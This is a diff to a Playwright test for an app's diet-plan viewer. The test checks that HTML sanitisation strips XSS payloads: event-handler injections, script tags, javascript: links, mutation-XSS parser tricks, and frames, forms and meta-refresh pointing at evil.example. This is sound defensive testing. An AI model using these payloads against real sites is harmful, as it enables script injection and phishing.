@@ -124,95 +124,98 @@ test.describe('diet plan', () => {
     await expect(screen(page, 'dietPlanList')).toBeVisible();
   });
 
-  test('only formatting reaches the page: scripts, handlers, links, styles, forms and frames are dropped', async ({
-    page,
-    signedIn,
-  }) => {
-    const list = (bad: string) =>
-      `<ul class="print_plans_parts"><li><p>Premier</p></li>${bad}<li>Second</li></ul>`;
-    const attacks = [
-      '<img src=x onerror="document.title=\'pwned\'">' +
-        '<b onclick="document.title=\'pwned\'" style="color:red" class="floating" id="prev">gras</b>',
-      '<script>document.title="pwned"</script>',
-      '<a href="javascript:document.title=\'pwned\'">lien</a><a href="https://evil.example/">ailleurs</a>',
-      '<svg onload="document.title=\'pwned\'"><circle r="5"/></svg>',
-      '<style>body{display:none}</style><iframe src="https://evil.example/"></iframe>' +
-        '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">' +
-        '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
-      '<form action="https://evil.example/"><input name="pwd"><button>Envoyer</button></form>' +
-        '<div class="floating" id="next" style="position:fixed;inset:0" onclick="x()">voile</div>' +
-        '<details open ontoggle="document.title=\'pwned\'"><summary>s</summary></details>' +
-        '<template><img src=x onerror="document.title=\'pwned\'"></template>',
-    ];
-    // Markup that a parser rewrites into something else once it is serialised and parsed again;
-    // each swallows what follows it, so it comes after the list.
-    const tails = [
-      '',
-      '<math><mtext><table><mglyph><style><img src=x onerror="document.title=\'pwned\'">',
-      '<noscript><p title="</noscript><img src=x onerror=document.title=\'pwned\'>"></noscript>',
-      '<svg></p><style><a id="</style><img src=1 onerror=document.title=\'pwned\'>">',
-    ];
-    const outside: string[] = [];
-    page.on('request', (r) => {
-      if (r.url().includes('evil.example') || /\/x$|\/1$/.test(new URL(r.url()).pathname))
-        outside.push(r.url());
-    });
-    // Allowed formatting, and tags left unbalanced by the cleaning.
-    const formatting =
-      '<h1>Conseil</h1><h3>Astuce</h3><b>gras <i>penché</b> fin</i></td><table><tr><td colspan="2">120 g<td>x';
-    await page.route('**/CorvaluneDietPlan/**', (r) =>
-      r.fulfill({
-        contentType: 'application/json',
-        body: JSON.stringify(
-          attacks.map((bad, i) => ({
-            dietpl_part_type: i + 1,
-            part_container: list(bad) + (tails[i] ?? '') + (i === 5 ? formatting : ''),
-          })),
-        ),
-      }),
-    );
-    const dashboard = await signedIn();
-    await dashboard.button('dietPlan').click();
-    await new DietPlanListPage(page).meal('Matin').click();
-    const viewer = new DietPlanPage(page);
-    await viewer.ready();
-
-    for (const [part, id] of holderIds.entries()) {
-      const holder = viewer.root.locator(`#${id}`);
-      await expect(holder.locator('li'), id).toHaveText(['Premier', 'Second']);
-      await expect(holder.locator('li[type="square"] + br'), id).toHaveCount(2);
-      await expect(
-        holder.locator(
-          'script, img, a, svg, math, style, iframe, form, input, button, noscript, meta, base, object, embed, details, template',
-        ),
-        id,
-      ).toHaveCount(0);
-      const attributes = await holder.evaluate((el) =>
-        [...el.querySelectorAll('*')].flatMap((e) => e.getAttributeNames()),
+  // A long meal goes in a slice at a time, each sanitised as it goes in: 700 nodes before the
+  // attacks put them past the first slice.
+  for (const filler of [0, 700])
+    test(`only formatting reaches the page: scripts, handlers, links, styles, forms and frames are dropped (after ${filler} nodes)`, async ({
+      page,
+      signedIn,
+    }) => {
+      const list = (bad: string) =>
+        `<ul class="print_plans_parts">${'<span>·</span>'.repeat(filler)}<li><p>Premier</p></li>${bad}<li>Second</li></ul>`;
+      const attacks = [
+        '<img src=x onerror="document.title=\'pwned\'">' +
+          '<b onclick="document.title=\'pwned\'" style="color:red" class="floating" id="prev">gras</b>',
+        '<script>document.title="pwned"</script>',
+        '<a href="javascript:document.title=\'pwned\'">lien</a><a href="https://evil.example/">ailleurs</a>',
+        '<svg onload="document.title=\'pwned\'"><circle r="5"/></svg>',
+        '<style>body{display:none}</style><iframe src="https://evil.example/"></iframe>' +
+          '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">' +
+          '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
+        '<form action="https://evil.example/"><input name="pwd"><button>Envoyer</button></form>' +
+          '<div class="floating" id="next" style="position:fixed;inset:0" onclick="x()">voile</div>' +
+          '<details open ontoggle="document.title=\'pwned\'"><summary>s</summary></details>' +
+          '<template><img src=x onerror="document.title=\'pwned\'"></template>',
+      ];
+      // Markup that a parser rewrites into something else once it is serialised and parsed again;
+      // each swallows what follows it, so it comes after the list.
+      const tails = [
+        '',
+        '<math><mtext><table><mglyph><style><img src=x onerror="document.title=\'pwned\'">',
+        '<noscript><p title="</noscript><img src=x onerror=document.title=\'pwned\'>"></noscript>',
+        '<svg></p><style><a id="</style><img src=1 onerror=document.title=\'pwned\'>">',
+      ];
+      const outside: string[] = [];
+      page.on('request', (r) => {
+        if (r.url().includes('evil.example') || /\/x$|\/1$/.test(new URL(r.url()).pathname))
+          outside.push(r.url());
+      });
+      // Allowed formatting, and tags left unbalanced by the cleaning.
+      const formatting =
+        '<h1>Conseil</h1><h3>Astuce</h3><b>gras <i>penché</b> fin</i></td><table><tr><td colspan="2">120 g<td>x';
+      await page.route('**/CorvaluneDietPlan/**', (r) =>
+        r.fulfill({
+          contentType: 'application/json',
+          body: JSON.stringify(
+            attacks.map((bad, i) => ({
+              dietpl_part_type: i + 1,
+              part_container: list(bad) + (tails[i] ?? '') + (i === 5 ? formatting : ''),
+            })),
+          ),
+        }),
       );
-      expect(
-        attributes.every((a) => ['type', 'colspan', 'rowspan'].includes(a)),
-        id,
-      ).toBe(true);
-      if (part < 5) await viewer.next.click();
-    }
-    const last = viewer.holder(5);
-    await expect(last.locator('h3')).toHaveText('Astuce');
-    // The screen's title stays its one h1: the plan's h1 comes as an h2.
-    await expect(last.locator('h1')).toHaveCount(0);
-    await expect(page.getByRole('heading', { level: 1 })).toHaveCount(1);
-    await expect(page.getByRole('heading', { level: 2, name: 'Conseil' })).toHaveCount(1);
-    await expect(last.locator('b')).toContainText('gras');
-    await expect(last.locator('td[colspan="2"]')).toHaveText('120 g');
-    await expect(last).toContainText('fin');
-    // The page itself is untouched: one "next" button, the body shown, the screen's own title.
-    await expect(page.locator('#next')).toHaveCount(1);
-    await expect(page.locator('#prev')).toHaveCount(1);
-    await expect(page.locator('body')).toBeVisible();
-    expect(await page.title()).toBe('Plan diététique du repas – Corvalune');
-    await expect(page.locator('base, meta[http-equiv="refresh"]')).toHaveCount(0);
-    expect(outside).toEqual([]);
-    await viewer.prev.click();
-    await viewer.expectPart(4);
-  });
+      const dashboard = await signedIn();
+      await dashboard.button('dietPlan').click();
+      await new DietPlanListPage(page).meal('Matin').click();
+      const viewer = new DietPlanPage(page);
+      await viewer.ready();
+
+      for (const [part, id] of holderIds.entries()) {
+        const holder = viewer.root.locator(`#${id}`);
+        await expect(holder.locator('li'), id).toHaveText(['Premier', 'Second']);
+        await expect(holder.locator('li[type="square"] + br'), id).toHaveCount(2);
+        await expect(
+          holder.locator(
+            'script, img, a, svg, math, style, iframe, form, input, button, noscript, meta, base, object, embed, details, template',
+          ),
+          id,
+        ).toHaveCount(0);
+        const attributes = await holder.evaluate((el) =>
+          [...el.querySelectorAll('*')].flatMap((e) => e.getAttributeNames()),
+        );
+        expect(
+          attributes.every((a) => ['type', 'colspan', 'rowspan'].includes(a)),
+          id,
+        ).toBe(true);
+        if (part < 5) await viewer.next.click();
+      }
+      const last = viewer.holder(5);
+      await expect(last.locator('h3')).toHaveText('Astuce');
+      // The screen's title stays its one h1: the plan's h1 comes as an h2.
+      await expect(last.locator('h1')).toHaveCount(0);
+      await expect(page.getByRole('heading', { level: 1 })).toHaveCount(1);
+      await expect(page.getByRole('heading', { level: 2, name: 'Conseil' })).toHaveCount(1);
+      await expect(last.locator('b')).toContainText('gras');
+      await expect(last.locator('td[colspan="2"]')).toHaveText('120 g');
+      await expect(last).toContainText('fin');
+      // The page itself is untouched: one "next" button, the body shown, the screen's own title.
+      await expect(page.locator('#next')).toHaveCount(1);
+      await expect(page.locator('#prev')).toHaveCount(1);
+      await expect(page.locator('body')).toBeVisible();
+      expect(await page.title()).toBe('Plan diététique du repas – Corvalune');
+      await expect(page.locator('base, meta[http-equiv="refresh"]')).toHaveCount(0);
+      expect(outside).toEqual([]);
+      await viewer.prev.click();
+      await viewer.expectPart(4);
+    });
 });
